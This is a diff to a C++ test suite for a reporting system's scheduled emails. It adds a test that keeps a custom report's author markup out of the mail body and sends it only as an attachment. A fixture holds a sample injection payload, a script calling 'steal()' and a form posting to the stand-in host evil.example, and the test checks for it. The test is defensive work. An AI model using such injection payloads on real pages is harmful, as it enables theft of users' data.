@@ -28,11 +28,13 @@
 #include "WebReports/Context/WebReportsDataContext.h"
 #include "WebReports/Db/VNTReporting/ReportingDatabaseTestSupport.h"
 #include "WebReports/Db/VNTReporting/ScheduledActivityStore.h"
+#include "WebReports/Db/VNTReporting/StoredReportStore.h"
 #include "WebReports/Frame/PageFrame.h"
 #include "WebReports/Html/JavaScriptIncludeList.h"
 #include "WebReports/Html/WebReportsHTML.h"
 #include "WebReports/ReportCore/PageContext.h"
 #include "WebReports/Router/PageTable.h"
+#include "WebReports/SavedReports/WebReport.h"
 #include "WebReports/ScheduledActivities/ScheduledActivity.h"
 #include "WebReports/ScheduledActivities/WebReportsArchiveFileLocation.h"
 #include "WebReports/Text/DateTimeTexts.h"
@@ -71,6 +73,13 @@ void WriteTestOverview(PageContext& page) {
     page.writer.EndReportPage();
 }
 
+// A custom report's page: its author's markup, written as it is.
+void WriteTestCustomReport(PageContext& page) {
+    page.writer.WriteHTMLResponseHead();
+    page.writer.WriteDocument("<p>Custom body</p><script>steal()</script><form action=\"http://evil.example/\">");
+    page.writer.EndReportPage();
+}
+
 std::string ReadFile(const std::string& path) {
     std::ifstream in(path, std::ios::binary);
     return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
@@ -81,6 +90,7 @@ struct SentMail {
     std::string body;
     std::string csv;
     std::string pdf;
+    std::string html;
 };
 
 class ActivityRunsTest : public ReportingDatabaseTest {
@@ -95,19 +105,22 @@ protected:
         configuration.SetReportsValue("ScheduleActivityFileSize", "5");
         std::filesystem::create_directories(programs_);
         PageTable::Instance().SetPageHandler("Main", WriteTestOverview);
+        PageTable::Instance().SetPageHandler("CustomReport", WriteTestCustomReport);
         reportRows = 3;
         reportPadding.clear();
         database_.AddUser("ann", "no login", false);
         InstallActivityMailSender([this](WebReportsDataContext&, const ActivityMail& mail) {
-            SentMail sent{mail, ReadFile(mail.body.GetSystemPath()), std::string(), std::string()};
+            SentMail sent{mail, ReadFile(mail.body.GetSystemPath()), std::string(), std::string(), std::string()};
             if (!mail.csvAttachment.IsEmpty()) sent.csv = ReadFile(mail.csvAttachment.GetSystemPath());
             if (!mail.pdfAttachment.IsEmpty()) sent.pdf = ReadFile(mail.pdfAttachment.GetSystemPath());
+            if (!mail.htmlAttachment.IsEmpty()) sent.html = ReadFile(mail.htmlAttachment.GetSystemPath());
             mails_.push_back(sent);
         });
     }
     void TearDown() override {
         InstallActivityMailSender(nullptr);
         PageTable::Instance().SetPageHandler("Main", nullptr);
+        PageTable::Instance().SetPageHandler("CustomReport", nullptr);
     }
 
     // An overview activity of ann's that archives into the folder.
@@ -341,11 +354,61 @@ TEST_F(ActivityRunsTest, TheMailCarriesTheReportItsLinksAndAttachments) {
     // The archived-report link's code leads to the archived file for ann.
     const std::string code = first.body.substr(first.body.find("SavedReportCode=") + 16, 30);
     EXPECT_FALSE(code.empty());
+    EXPECT_TRUE(first.mail.htmlAttachment.IsEmpty());
 
     const SentMail& second = mails_[1];
     EXPECT_EQ(second.body.find("host-"), std::string::npos);  // a CSV report goes as an attachment
     EXPECT_EQ(second.body.find("archived report"), std::string::npos);
     EXPECT_NE(second.csv.find("host-3"), std::string::npos);
+}
+
+// A custom report's page is its author's markup: included in the mail, it
+// goes as the attached file, and the mail's own HTML holds only the
+// activity's text and links.
+TEST_F(ActivityRunsTest, ACustomReportGoesWithTheMailAsItsAttachment) {
+    NoSessionsGlobalState global;
+    WebReportsDataContext context(global, &database_);
+    WebReport report;
+    report.name = "Ann's custom";
+    report.type = WebReport::kCustom;
+    report.data = "<p>Custom body</p>";
+    database_.GetStoredReportStore().AddReport(report, WebReportsUser::ForName("ann"), context);
+    for (const std::int32_t options : {1, 1 | 2}) {
+        mails_.clear();
+        ScheduledActivity custom("ann", ScheduledActivity::kStoredReport, std::to_string(StoredReportNumber(report.id)),
+                                 kStart, 0, false);
+        custom.SetFormat("HTML");
+        custom.SetArchiveOutput(true);
+        custom.SetArchiveFolder("Custom" + std::to_string(options));
+        custom.SetEmailAddress("bob@example.com");
+        custom.SetEmailOptions(options);
+        custom.SetEmailDoc("See <b>this</b>.");
+        Add(custom);
+        CycleAt(kStart + options);
+        ASSERT_EQ(mails_.size(), 1u) << options;
+        const SentMail& mail = mails_[0];
+        for (const char* markup : {"Custom body", "<script", "<form", "<html", "<head"})
+            EXPECT_EQ(mail.body.find(markup), std::string::npos) << markup << " in " << mail.body;
+        EXPECT_NE(mail.body.find("See &lt;b&gt;this&lt;/b&gt;."), std::string::npos) << mail.body;
+        EXPECT_EQ(mail.body.find("current report</a>") != std::string::npos, (options & 2) != 0) << mail.body;
+        EXPECT_NE(mail.html.find("<p>Custom body</p><script>steal()</script>"), std::string::npos) << mail.html;
+        // The attachment is the archived report, byte for byte.
+        EXPECT_EQ(mail.html, ArchivedFile("Custom" + std::to_string(options), "archive.html"));
+        EXPECT_TRUE(mail.mail.csvAttachment.IsEmpty());
+        EXPECT_TRUE(mail.mail.pdfAttachment.IsEmpty());
+    }
+    // Without the report in the mail, nothing is attached.
+    mails_.clear();
+    ScheduledActivity linksOnly("ann", ScheduledActivity::kStoredReport, std::to_string(StoredReportNumber(report.id)),
+                                kStart, 0, false);
+    linksOnly.SetFormat("HTML");
+    linksOnly.SetEmailAddress("bob@example.com");
+    linksOnly.SetEmailOptions(2);
+    Add(linksOnly);
+    CycleAt(kStart + 5);
+    ASSERT_EQ(mails_.size(), 1u);
+    EXPECT_TRUE(mails_[0].mail.htmlAttachment.IsEmpty());
+    EXPECT_EQ(mails_[0].body.find("Custom body"), std::string::npos);
 }
 
 TEST_F(ActivityRunsTest, APDFActivityHandsItsOutputToTheMaker) {
